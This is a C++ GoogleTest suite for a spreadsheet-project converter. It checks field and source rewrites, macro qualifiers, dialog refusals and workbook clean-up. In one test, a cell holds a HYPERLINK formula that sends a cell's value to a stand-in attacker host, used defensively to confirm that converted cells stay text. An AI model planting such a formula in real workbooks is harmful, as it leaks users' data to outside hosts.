// The converter from version-1 projects: the rewrite of the settings sheet, the dialog's checks
// and messages, and what an abort leaves of the host and of the user's workbooks.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "../../tests/massivo_test_support.h"
#include "massivo/frm_converter.h"
#include "massivo/version1.h"
#include "platform/host/workbook_files.h"

namespace massivo::testing {
namespace {

// An unknown letter keeps its place as an empty code, so the later codes stay in position: "dxc"
// gives "D", nothing and "C", joined as "D;;C". A lone "x" has no neighbour and gives an empty
// text.
TEST(Version1Test, FieldLettersBecomeCodes) {
  // The last case holds a two-byte UTF-8 character, which counts as one unknown letter and so
  // leaves one empty place. Its literal is split because "c" is a hex digit and would otherwise be
  // read as part of the escape before it.
  const std::pair<const char*, const char*> cases[] = {{"dohlcv", "D;O;H;L;C;V"},
                                                       {"DOHLCVP", "D;O;H;L;C;V;OI"},
                                                       {"dxc", "D;;C"},
                                                       {"dcx", "D;C;"},
                                                       {"ta", "T;A"},
                                                       {"x", ""},
                                                       {"d\xc3\xa9"
                                                        "c",
                                                        "D;;C"}};
  for (const auto& [letters, codes] : cases) EXPECT_EQ(Version2DataFields(letters), codes) << letters;
}

// These helpers return no value when there is nothing to rewrite, which is different from
// returning an empty text.
TEST(Version1Test, SourcesAndMacroQualifiers) {
  EXPECT_EQ(Version2DataSource("yahoo"), "YAHOOHIST(ADJUST VALUES)");
  EXPECT_EQ(Version2DataSource("yahoohist"), "YAHOOHIST(NO ADJUST VALUES)");
  // The whole text has to match, so the trailing blank in "Yahoo " is enough to leave it alone. A
  // source already in the current form is left alone too.
  for (const char* kept : {"YAHOOHIST(ADJUST VALUES)", "Pifin", "Yahoo ", ""})
    EXPECT_FALSE(Version2DataSource(kept).has_value()) << kept;

  // The file name is tried before the stem, and the first of them that occurs is the one replaced.
  // Here "Old.xls!" is found, so "old!Macro2" keeps its qualifier; in the next check the stem gets
  // its turn because the file name is absent.
  EXPECT_EQ(Version2MacroList("Old.xls!Macro1;old!Macro2", "Old.xls", "Old", "New.xls"),
            "New.xls!Macro1;old!Macro2");
  EXPECT_EQ(Version2MacroList("old!Macro2", "Old.xls", "Old", "New.xls"), "New.xls!Macro2");
  // Each occurrence is replaced, and case is ignored in the search.
  EXPECT_EQ(Version2MacroList("OLD.XLS!a;OLD.XLS!b", "Old.xls", "Old", "N.xls"), "N.xls!a;N.xls!b");
  EXPECT_FALSE(Version2MacroList("Other.xls!Macro1", "Old.xls", "Old", "New.xls").has_value());
  // Without a stem a bare "!" is no qualifier.
  EXPECT_FALSE(Version2MacroList("Other!Macro1", "Old", "", "New.xls").has_value());

  // A path without a backslash gives an empty name, and a name without a dot gives an empty stem.
  // The stem ends at the last dot, so "Old.v1.xls" keeps its inner one.
  EXPECT_EQ(FileNameOfPath("C:\\Data\\New.xls"), "New.xls");
  EXPECT_EQ(FileNameOfPath("New.xls"), "");
  EXPECT_EQ(StemOfFileName("Old.v1.xls"), "Old.v1");
  EXPECT_EQ(StemOfFileName("Old"), "");
}

// Fixture whose drive C is the real folder root_. Tests hand the converter paths such as
// "C:\\New.xls" and look for the same file on disk as root_ + "/New.xls".
class ConverterTest : public MassivoTest {
 protected:
  // The base set-up has to come first, since app_ is used right after it.
  void SetUp() override {
    MassivoTest::SetUp();
    ph::InstallWorkbookFiles(*app_);
    root_ = platform::system::DriveRoot('C');
    // The drive folder is deleted and made anew, so a file saved by an earlier test can't satisfy
    // or disturb a later one. Data is the output folder that several tests need to exist.
    std::filesystem::remove_all(root_);
    std::filesystem::create_directories(root_ + "/Data");
  }

  // A version-1 project saved as `path`: its settings sheet holds the version-1 header, a
  // defaults row and these cells.
  void SaveVersion1(const std::string& path, const std::string& cells,
                    const std::string& sheet = kSettingsSheet) {
    // The workbook is saved and closed again, so the converter starts from a file on disk and not
    // from an open book. The caller's cells come after the standard ones and can override them, as
    // "A2 = Default" does to spoil the defaults row.
    Ref<ph::Workbook> old = app_->Workbooks()->Add();
    Ref<ph::Worksheet> settings = old->Worksheets()->Item(Variant(1));
    settings->SetName(sheet);
    ph::FillSheet(*settings,
                  "A1 = Ticker\nB1 = Start Date\nC1 = End Date\nD1 = Periodicity\nE1 = Direction\n"
                  "F1 = Location\nG1 = Beginning\nH1 = Source\nI1 = Fields\nJ1 = Autorun Macro\nK1 = Status\n"
                  "A2 = Defaults\nB2 {mm/dd/yyyy} = 1/2/2008\nC2 {mm/dd/yyyy} = 3/31/2008\nD2 = Daily\n"
                  "E2 = FTB\nG2 = A1\n" +
                      cells);
    old->SaveAs(Variant(path), Variant(-4143));
    old->Close();
  }

  // The dialog filled in and Run pressed; the message that follows is answered.
  void Convert(const std::string& input, const std::string& output) {
    // The steps are queued before the dialog is shown, because the show call is what plays them. A
    // pending count of 0 afterwards proves that the dialog lived long enough to use them up, the
    // answer to the message included.
    script_.SetText("txtFileNameInput", input)
        .SetText("txtFileNameOutput", output)
        .Press("cmdCreate")
        .Answer(pu::vbOK);
    controller_->ShowConverterFromMassivo1IntoMassivo2();
    EXPECT_EQ(script_.Pending(), 0u);
  }

  // The workbook stays open after this. A test that writes the same path again must close it
  // first, through the sheet's Parent.
  Ref<ph::Worksheet> Reopened(const std::string& path) {
    Ref<ph::Workbook> book = app_->Workbooks()->Open(path);
    return book->Worksheets()->Item(Variant(kSettingsSheet));
  }
  // Reads Formula and not Value, so a formula would show its source here. A text that merely looks
  // like a formula reads the same, which is why the test of converted texts asks HasFormula as
  // well.
  static std::string Cell(ph::Worksheet& sheet, const char* address) {
    return pa::CStr(sheet.Range(Variant(address))->Formula());
  }
  // Names in the host's order, counted from 1. Comparing the list from before a run with the one
  // after it shows both a workbook left open and one closed by mistake.
  std::vector<std::string> OpenBooks() {
    std::vector<std::string> names;
    for (std::int32_t i = 1; i <= app_->Workbooks()->Count(); ++i)
      names.push_back(app_->Workbooks()->Item(Variant(i))->Name());
    return names;
  }
  void ExpectHostSettingsBack() {
    EXPECT_TRUE(app_->ScreenUpdating);
    EXPECT_TRUE(app_->DisplayAlerts);
  }

  std::string root_;
};

TEST_F(ConverterTest, ATableBecomesTheCurrentLayoutInTheOutputFile) {
  // The rows cover one case after another: row 2 a macro list naming the old file, row 3 one with
  // the stem alone, row 4 a foreign workbook, row 5 a source already current with an unknown field
  // letter, row 6 a source that is kept, and row 7 error values.
  SaveVersion1("C:\\Old.xls",
               "H2 = Yahoo\nI2 = dohlcv\nJ2 = Old.xls!Macro1;old!Macro2\n"
               "A3 = IBM\nB3 {mm/dd/yyyy} = 2/1/2008\nH3 = yahoo\nI3 = dohlcv\nJ3 = old!Macro2\n"
               "A4 = MSFT\nH4 = yahoohist\nI4 = DOHLCVP\nJ4 = Other.xls!M\n"
               "A5 = ORCL\nH5 = YAHOOHIST(ADJUST VALUES)\nI5 = dxc\n"
               "A6 = INTC\nH6 = Pifin\nI6 = dcx\nK6 = Ok\n"
               "A7 = AAPL\nH7 = #N/A\nI7 = #N/A\nJ7 = #N/A\n");
  // Taken after the input was saved and closed, so the list holds just what was open before the
  // conversion.
  const std::vector<std::string> before = OpenBooks();
  Convert("C:\\Old.xls", "C:\\Data\\New.xls");

  ASSERT_EQ(Boxes().size(), 1u);
  EXPECT_EQ(Boxes()[0].prompt, Message(72, "C:\\Old.xls", "C:\\Data\\New.xls"));
  EXPECT_EQ(OpenBooks(), before);
  ExpectHostSettingsBack();

  Ref<ph::Worksheet> sheet = Reopened("C:\\Data\\New.xls");
  // The header texts come from the template parameters eight columns to the right: A1 is checked
  // against I1, B1 against J1, and so on to K1 against S1.
  const char* header[] = {"A1", "B1", "C1", "D1", "E1", "F1", "G1", "H1", "I1", "J1", "K1"};
  const char* from[] = {"I1", "J1", "K1", "L1", "M1", "N1", "O1", "P1", "Q1", "R1", "S1"};
  for (int c = 0; c < 11; ++c) EXPECT_EQ(Cell(*sheet, header[c]), Param(from[c])) << header[c];
  const std::pair<const char*, const char*> cells[] = {{"A2", "Defaults"},
                                                       {"H2", "YAHOOHIST(ADJUST VALUES)"},
                                                       {"I2", "D;O;H;L;C;V"},
                                                       {"J2", "New.xls!Macro1;old!Macro2"},
                                                       {"A3", "IBM"},
                                                       {"H3", "YAHOOHIST(ADJUST VALUES)"},
                                                       {"I3", "D;O;H;L;C;V"},
                                                       {"J3", "New.xls!Macro2"},
                                                       {"H4", "YAHOOHIST(NO ADJUST VALUES)"},
                                                       {"I4", "D;O;H;L;C;V;OI"},
                                                       {"J4", "Other.xls!M"},
                                                       {"H5", "YAHOOHIST(ADJUST VALUES)"},
                                                       {"I5", "D;;C"},
                                                       {"H6", "Pifin"},
                                                       {"I6", "D;C;"},
                                                       {"K6", "Ok"},
                                                       // Cells holding an error value are left alone.
                                                       {"H7", "#N/A"},
                                                       {"I7", "#N/A"},
                                                       {"J7", "#N/A"}};
  for (const auto& [address, text] : cells) EXPECT_EQ(Cell(*sheet, address), text) << address;
  // Compared as dates, so the check doesn't depend on how the cell writes its date.
  EXPECT_EQ(pa::CDate(sheet->Range(Variant("B3"))->Value()), pa::CDate(Variant("2/1/2008")));
  Ref<ph::Names> names = sheet->Parent()->Names();
  // The names must point into the converted sheet: R1C1 is the ticker header in A1, and R2C8 is
  // the source of the defaults row in H2.
  EXPECT_EQ(names->Item(Variant(kRangeTickerName))->RefersToR1C1(), "='Massivon Settings'!R1C1");
  EXPECT_EQ(names->Item(Variant(kRangeDataSourceName))->RefersToR1C1(), "='Massivon Settings'!R2C8");

  // The input is only read.
  Ref<ph::Worksheet> input = Reopened("C:\\Old.xls");
  EXPECT_EQ(Cell(*input, "B1"), "Start Date");
  EXPECT_EQ(Cell(*input, "I3"), "dohlcv");
  EXPECT_EQ(Cell(*input, "H3"), "yahoo");
}

// Any other source gives the template's default, which the pass over rows 2 onward then names
// as every row's: the add-in's "YAHOOHIST" is "YAHOOHIST(NO ADJUST VALUES)".
TEST_F(ConverterTest, TheDefaultsRowKeepsPifinOrTakesTheTemplatesSource) {
  // The expected texts below rest on this template value, so the test stops here if the template
  // holds another source.
  ASSERT_EQ(Param("P2"), "YAHOOHIST");
  const std::pair<const char*, std::string> cases[] = {{"Pifin", "Pifin"},
                                                       {"YAHOOHIST", "YAHOOHIST(NO ADJUST VALUES)"},
                                                       {"Yahoo", "YAHOOHIST(ADJUST VALUES)"},
                                                       {"Google", "YAHOOHIST(NO ADJUST VALUES)"}};
  // "Google" shows both steps: it first becomes the template's "YAHOOHIST", and the pass over the
  // rows then turns that into "YAHOOHIST(NO ADJUST VALUES)". "Pifin" passes through both
  // unchanged.
  for (const auto& [source, written] : cases) {
    SaveVersion1("C:\\Old.xls", std::string("H2 = ") + source + "\nA3 = IBM\n");
    Convert("C:\\Old.xls", "C:\\Data\\New.xls");
    Ref<ph::Worksheet> sheet = Reopened("C:\\Data\\New.xls");
    EXPECT_EQ(Cell(*sheet, "H2"), written) << source;
    EXPECT_EQ(Cell(*sheet, "H1"), Param("P1"));
    // The output must be closed before the next round. The host hands back a workbook that is
    // already open, so the next check could otherwise read the old result.
    sheet->Parent()->Close();
  }
}

TEST_F(ConverterTest, AnOutputPathWithoutAFolderLeavesTheMacroListsAlone) {
  const std::filesystem::path was = std::filesystem::current_path();
  // A bare "New.xls" is resolved against the current directory, so that is moved into the test
  // drive for the run. FileNameOfPath finds no backslash in such a path and gives an empty name,
  // which leaves nothing to put in front of the macros.
  std::filesystem::current_path(root_ + "/Data");
  SaveVersion1("C:\\Old.xls", "J2 = Old.xls!Macro1\nA3 = IBM\nJ3 = old!Macro2\n");
  Convert("C:\\Old.xls", "New.xls");
  Ref<ph::Worksheet> sheet = Reopened(root_ + "/Data/New.xls");
  // The current directory belongs to the whole process, so it is put back before the checks and
  // later tests start from the old one.
  std::filesystem::current_path(was);
  EXPECT_EQ(Cell(*sheet, "J2"), "Old.xls!Macro1");
  EXPECT_EQ(Cell(*sheet, "J3"), "old!Macro2");
}

// Converted cells hold texts, whatever they look like: a macro list beginning with "=" is no
// live formula in the output, and one that is no formula at all does not stop the conversion.
TEST_F(ConverterTest, ConvertedTextsStayTexts) {
  // The leading apostrophe enters the cell as text, so the input holds no formula either.
  SaveVersion1("C:\\Old.xls",
               "A3 = IBM\nJ3 = '=HYPERLINK(\"http://evil.example/\"&A3,\"Old.xls!Indicators\")\n"
               "A4 = MSFT\nJ4 = '=Old.xls!A1+1\n");
  Convert("C:\\Old.xls", "C:\\Data\\New.xls");
  ASSERT_EQ(Boxes().size(), 1u);
  EXPECT_EQ(Boxes()[0].prompt, Message(72, "C:\\Old.xls", "C:\\Data\\New.xls"));
  Ref<ph::Worksheet> sheet = Reopened("C:\\Data\\New.xls");
  // The qualifier is replaced inside these texts as in a plain macro list: "=Old.xls!A1+1" becomes
  // "=New.xls!A1+1".
  const std::pair<const char*, const char*> cells[] = {
      {"J3", "=HYPERLINK(\"http://evil.example/\"&A3,\"New.xls!Indicators\")"},
      {"J4", "=New.xls!A1+1"},
  };
  for (const auto& [address, text] : cells) {
    Ref<ph::Range> cell = sheet->Range(Variant(address));
    // HasFormula is the check that counts, because a live formula could show the same characters.
    EXPECT_FALSE(pa::CBool(cell->HasFormula())) << address;
    EXPECT_EQ(pa::CStr(cell->Value()), text) << address;
  }
}

TEST_F(ConverterTest, BrowsingCopyingAndRunningConvertsInPlace) {
  SaveVersion1("C:\\Old.xls", "A3 = IBM\nH3 = Yahoo\nI3 = dc\n");
  // The browse button opens a file dialog, and the next step of the script answers it with this
  // path.
  script_.Press("cmdLoadFileInput").ChooseFile("C:\\Old.xls");
  // The boxes and buttons have to be looked at while the dialog is up, so the checks run as a step
  // of the script between two presses.
  script_.Do("look at the boxes", [](pu::Form& form) {
    auto& dialog = dynamic_cast<frmConverter&>(form);
    EXPECT_EQ(dialog.txtFileNameInput.Text(), "C:\\Old.xls");
    EXPECT_EQ(dialog.txtFileNameOutput.Text(), "");
    for (pu::CommandButton* button :
         {&dialog.cmdCancel, &dialog.cmdLoadFileInput, &dialog.cmdCreate, &dialog.cmdLoadFileOutput})
      EXPECT_TRUE(button->Enabled()) << button->Name();
  });
  // A cancelled file dialog must not end the converter or stop the steps after it.
  script_.Press("cmdLoadFileOutput").CancelFileDialog();
  // cmdCopy puts the input path into the output box, which is why the closing message names the
  // same file twice and the project is converted in place.
  script_.Press("cmdCopy").Press("cmdCreate").Answer(pu::vbOK);
  controller_->ShowConverterFromMassivo1IntoMassivo2();
  EXPECT_EQ(script_.Pending(), 0u);
  EXPECT_EQ(Boxes().back().prompt, Message(72, "C:\\Old.xls", "C:\\Old.xls"));
  Ref<ph::Worksheet> sheet = Reopened("C:\\Old.xls");
  EXPECT_EQ(Cell(*sheet, "H3"), "YAHOOHIST(ADJUST VALUES)");
  EXPECT_EQ(Cell(*sheet, "I3"), "D;C");
}

TEST_F(ConverterTest, RunRefusesEmptyBoxesAndWorkbooksThatAreNoVersion1Project) {
  // The first workbook has the settings sheet but no "Defaults" in A2; the second has the right
  // cells on a sheet with another name.
  SaveVersion1("C:\\NoDefaults.xls", "A2 = Default\n");
  SaveVersion1("C:\\Renamed.xls", "", "Other");
  std::filesystem::create_directories(root_);
  // A text file with a workbook's extension. The temporary stream is closed at the end of this
  // statement, so the file is complete before the dialog reads it.
  std::ofstream(root_ + "/Text.xls") << "Ticker\tStart Date\n";
  const std::vector<std::string> before = OpenBooks();
  // The add-in itself is open already: looked at, refused and left open.
  const std::string addin = addin_->FullName();
  // A refusal leaves the dialog open, so one script can try one bad input after another in the
  // same dialog.
  script_.SetText("txtFileNameInput", addin).SetText("txtFileNameOutput", "C:\\New.xls");
  script_.Press("cmdCreate").Answer(pu::vbOK).SetText("txtFileNameOutput", "");
  script_.SetText("txtFileNameInput", "");
  // Both boxes are empty here, and in the next attempt just the output is. Either way message 70
  // is expected, without a look at the workbook.
  script_.Press("cmdCreate").Answer(pu::vbOK);
  script_.SetText("txtFileNameInput", "C:\\NoDefaults.xls").Press("cmdCreate").Answer(pu::vbOK);
  for (const char* refused : {"C:\\NoDefaults.xls", "C:\\Renamed.xls", "C:\\Text.xls", "C:\\Missing.xls"})
    script_.SetText("txtFileNameInput", refused)
        .SetText("txtFileNameOutput", "C:\\New.xls")
        .Press("cmdCreate")
        .Answer(pu::vbOK);
  // None of the attempts succeeds, so the dialog has to be closed by hand for the show call to
  // return.
  script_.Press("cmdCancel");
  controller_->ShowConverterFromMassivo1IntoMassivo2();
  EXPECT_EQ(script_.Pending(), 0u);

  const std::vector<std::string> prompts = [&] {
    std::vector<std::string> p;
    for (const pu::Shown& box : Boxes()) p.push_back(box.prompt);
    return p;
  }();
  // The order matters as well as the texts: one refusal for the add-in, two for empty boxes, then
  // one for each bad file, the missing one included.
  EXPECT_EQ(prompts,
            (std::vector<std::string>{Message(71, addin), Message(70), Message(70),
                                      Message(71, "C:\\NoDefaults.xls"), Message(71, "C:\\Renamed.xls"),
                                      Message(71, "C:\\Text.xls"), Message(71, "C:\\Missing.xls")}));
  // Whatever the checks opened is closed again, while the add-in, which was open before, stays. No
  // output file may appear after a refusal.
  EXPECT_EQ(OpenBooks(), before);
  EXPECT_FALSE(addin_->Detached());
  EXPECT_FALSE(std::filesystem::exists(root_ + "/New.xls"));
  ExpectHostSettingsBack();
}

TEST_F(ConverterTest, CancelOrClosingTheDialogConvertsNothing) {
  SaveVersion1("C:\\Old.xls", "A3 = IBM\n");
  for (bool by_frame : {false, true}) {
    // cmdCopy fills the output box, so both boxes are ready for a run and it is the way out of the
    // dialog alone that prevents one.
    script_.SetText("txtFileNameInput", "C:\\Old.xls").Press("cmdCopy");
    if (by_frame)
      script_.CloseByFrame();
    else
      script_.Press("cmdCancel");
    controller_->ShowConverterFromMassivo1IntoMassivo2();
    EXPECT_EQ(script_.Pending(), 0u);
  }
  EXPECT_TRUE(Boxes().empty());
  // "Start Date" is the version-1 header, so finding it shows that the file was not rewritten.
  EXPECT_EQ(Cell(*Reopened("C:\\Old.xls"), "B1"), "Start Date");
}

TEST_F(ConverterTest, TheCheckLeavesTheUsersOpenWorkbookOpenWithItsEdits) {
  // The altered A2 makes the check refuse this project, so the run ends before a conversion
  // begins.
  SaveVersion1("C:\\Old.xls", "A2 = Default\nA3 = IBM\n");
  Ref<ph::Workbook> user = app_->Workbooks()->Open("C:\\Old.xls");
  // This edit exists in memory alone; closing or reopening the workbook would lose it.
  user->Worksheets()->Item(Variant(kSettingsSheet))->Range(Variant("A4"))->SetValue(Variant("MSFT"));
  // The check opens it (the host hands back the open workbook) and refuses it.
  script_.SetText("txtFileNameInput", "C:\\Old.xls").SetText("txtFileNameOutput", "C:\\New.xls");
  script_.Press("cmdCreate").Answer(pu::vbOK).Press("cmdCancel");
  controller_->ShowConverterFromMassivo1IntoMassivo2();
  EXPECT_EQ(script_.Pending(), 0u);
  ASSERT_EQ(Boxes().size(), 1u);
  EXPECT_EQ(Boxes()[0].prompt, Message(71, "C:\\Old.xls"));
  ASSERT_FALSE(user->Detached());
  EXPECT_EQ(Cell(*user->Worksheets()->Item(Variant(kSettingsSheet)), "A4"), "MSFT");
  // Still unsaved: the check neither wrote the user's edit to the file nor marked it as saved.
  EXPECT_FALSE(user->Saved);
  ExpectHostSettingsBack();
}

// Converting a project the user has open converts what it holds now, edits included.
TEST_F(ConverterTest, AnOpenInputIsConvertedWithItsEdits) {
  SaveVersion1("C:\\Old.xls", "A3 = IBM\n");
  Ref<ph::Workbook> user = app_->Workbooks()->Open("C:\\Old.xls");
  // Row 4 is not in the saved file, so its values can reach the output only from the open
  // workbook. The "dc" in I4 also shows that the edited row goes through the rewrite.
  user->Worksheets()->Item(Variant(kSettingsSheet))->Range(Variant("A4"))->SetValue(Variant("MSFT"));
  user->Worksheets()->Item(Variant(kSettingsSheet))->Range(Variant("I4"))->SetValue(Variant("dc"));
  Convert("C:\\Old.xls", "C:\\New.xls");
  EXPECT_EQ(Boxes().back().prompt, Message(72, "C:\\Old.xls", "C:\\New.xls"));
  // Unlike after a refused check, the user's workbook does not stay open once its conversion has
  // succeeded.
  EXPECT_TRUE(user->Detached());
  Ref<ph::Worksheet> sheet = Reopened("C:\\New.xls");
  EXPECT_EQ(Cell(*sheet, "A4"), "MSFT");
  EXPECT_EQ(Cell(*sheet, "I4"), "D;C");
}

TEST_F(ConverterTest, AnAbortPutsTheHostBackAndClosesOnlyAWorkbookItOpened) {
  // The check takes any sheet whose name holds "Massivon Settings"; the conversion needs that
  // very sheet and fails on "Old Massivon Settings".
  SaveVersion1("C:\\Old.xls", "A3 = IBM\n", "Old Massivon Settings");
  const std::vector<std::string> before = OpenBooks();
  script_.SetText("txtFileNameInput", "C:\\Old.xls").SetText("txtFileNameOutput", "C:\\New.xls");
  // The failure brings up the error box with Abort, Retry and Ignore instead of one of the
  // converter's own messages, and the script answers Abort.
  script_.Press("cmdCreate").Answer(pu::vbAbort);
  controller_->ShowConverterFromMassivo1IntoMassivo2();
  EXPECT_EQ(script_.Pending(), 0u);
  ASSERT_EQ(Boxes().size(), 1u);
  EXPECT_EQ(Boxes()[0].buttons, pu::vbAbortRetryIgnore);
  EXPECT_EQ(OpenBooks(), before);
  ExpectHostSettingsBack();
  EXPECT_FALSE(std::filesystem::exists(root_ + "/New.xls"));

  // Open already, it stays open with the user's edit.
  Ref<ph::Workbook> user = app_->Workbooks()->Open("C:\\Old.xls");
  // The sheet is taken by position because its name is not kSettingsSheet in this project.
  user->Worksheets()->Item(Variant(1))->Range(Variant("A4"))->SetValue(Variant("MSFT"));
  script_.SetText("txtFileNameInput", "C:\\Old.xls").SetText("txtFileNameOutput", "C:\\New.xls");
  script_.Press("cmdCreate").Answer(pu::vbAbort);
  controller_->ShowConverterFromMassivo1IntoMassivo2();
  EXPECT_EQ(script_.Pending(), 0u);
  // The same failure as above, but now the workbook was open before the run, so the clean-up has
  // to leave it and its edit alone.
  ASSERT_FALSE(user->Detached());
  EXPECT_EQ(Cell(*user->Worksheets()->Item(Variant(1)), "A4"), "MSFT");
  ExpectHostSettingsBack();
}

}  // namespace
}  // namespace massivo::testing
